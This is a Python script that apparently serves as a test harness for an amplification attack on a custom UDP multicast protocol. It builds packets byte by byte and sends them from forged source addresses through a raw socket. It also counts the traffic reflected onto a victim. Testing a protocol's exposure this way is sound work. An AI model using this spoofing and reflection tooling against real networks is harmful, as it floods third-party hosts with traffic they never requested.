#!/usr/bin/env python3
"""forge.py: the attacker and the victim of scripts/amplification.

Builds packets of the wire format byte by byte, with nothing of the
library, and sends them with any source address (a raw socket), or counts
what reaches a victim.

  forge.py data    --to 224.0.0.88:18888 --name 10.79.0.4:19999 --source IP --count N
  forge.py request --to IP:PORT --uuid UUID --ids 0,1 --name IP:PORT --source IP --count N
  forge.py hear    --kind heartbeat|data --seconds S     (prints "uuid ip port" per packet)
  forge.py count   --port P --seconds S                  (prints the bytes received)
"""
import argparse
import os
import select
import socket
import struct
import sys
import time
import uuid as uuidlib

DOMAIN = b"default"


def common_header(msg_type, total, uuid, ip, port):
    return (b"\xab\xba\x01" + bytes([msg_type]) + struct.pack(">H", total) +
            uuid.encode()[:36].ljust(36, b"0") + bytes([len(DOMAIN)]) + DOMAIN +
            socket.inet_aton(ip) + struct.pack(">H", port))


def data_packet(uuid, ip, port, pack_id, pack_num, data):
    total = 59 + len(DOMAIN) + len(data)
    return (common_header(0, total, uuid, ip, port) +
            struct.pack(">HHHH", pack_id, pack_num, 0, len(data)) + data + b"\x16\x00")


def request_packet(uuid, ip, port, ids):
    total = 54 + len(DOMAIN) + 2 * len(ids)
    return (common_header(1, total, uuid, ip, port) + bytes([len(ids)]) +
            b"".join(struct.pack(">H", i) for i in ids) + b"\x00\x00\x16\x00")


def checksum(header):
    s = sum(struct.unpack(">10H", header))
    s = (s >> 16) + (s & 0xFFFF)
    s += s >> 16
    return ~s & 0xFFFF


class Sender:
    """UDP datagrams from `source`: a plain socket when it is this host's
    own address, a raw one (the source forged) otherwise."""

    def __init__(self, source):
        self.source = source
        try:
            probe = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
            probe.bind((source, 0))
            self.plain = probe
        except OSError:
            self.plain = None
            self.raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
        if self.plain is not None:
            self.plain.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_TTL, 1)

    def send(self, payload, ip, port):
        if self.plain is not None:
            self.plain.sendto(payload, (ip, port))
            return
        udp = struct.pack(">HHHH", 40000, port, 8 + len(payload), 0) + payload
        header = struct.pack(">BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 1, 17, 0,
                             socket.inet_aton(self.source), socket.inet_aton(ip))
        header = header[:10] + struct.pack(">H", checksum(header)) + header[12:]
        self.raw.sendto(header + udp, (ip, 0))


def address(text):
    ip, port = text.rsplit(":", 1)
    return ip, int(port)


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("what", choices=["data", "request", "hear", "count"])
    parser.add_argument("--to", type=address)
    parser.add_argument("--name", type=address, help="the address the packets name")
    parser.add_argument("--source", default="0.0.0.0")
    parser.add_argument("--count", type=int, default=1)
    parser.add_argument("--uuid", default="")
    parser.add_argument("--ids", default="0")
    parser.add_argument("--kind", default="heartbeat")
    parser.add_argument("--seconds", type=float, default=1.0)
    parser.add_argument("--port", type=int, default=0)
    parser.add_argument("--gap", type=float, default=0.001)
    args = parser.parse_args()

    if args.what == "count":
        s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 1 << 22)
        s.bind(("0.0.0.0", args.port))
        total = 0
        end = time.monotonic() + args.seconds
        while True:
            left = end - time.monotonic()
            if left <= 0:
                break
            if select.select([s], [], [], left)[0]:
                total += len(s.recv(65536))
        print(total)
        return 0

    if args.what == "hear":
        s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEPORT, 1)
        s.bind(("0.0.0.0", 18888))
        mreq = socket.inet_aton("224.0.0.88") + socket.inet_aton("0.0.0.0")
        s.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP, mreq)
        seen = set()
        end = time.monotonic() + args.seconds
        while time.monotonic() < end:
            if not select.select([s], [], [], max(0.0, end - time.monotonic()))[0]:
                continue
            packet = s.recv(65536)
            if len(packet) < 66 or packet[:2] != b"\xab\xba" or packet[3] != 0:
                continue
            uuid = packet[6:42].decode(errors="replace")
            n = packet[42]
            ip = socket.inet_ntoa(packet[43 + n:47 + n])
            port = struct.unpack(">H", packet[47 + n:49 + n])[0]
            data = packet[49 + n + 8:]
            is_heartbeat = data[:3] == b"\x01\x01\x00"
            if (args.kind == "heartbeat") != is_heartbeat or uuid in seen:
                continue
            seen.add(uuid)
            print(uuid, ip, port, flush=True)
        return 0

    sender = Sender(args.source)
    ip, port = args.name
    sent = 0
    for _ in range(args.count):
        if args.what == "data":
            # The first packet of a two-packet payload, under a new uuid.
            packet = data_packet(str(uuidlib.uuid4()), ip, port, 0, 2, b"f" * 16)
        else:
            ids = [int(i) for i in args.ids.split(",") if i]
            packet = request_packet(args.uuid, ip, port, ids)
        sender.send(packet, *args.to)
        sent += len(packet)
        time.sleep(args.gap)
    print(sent)
    return 0


if __name__ == "__main__":
    sys.exit(main())
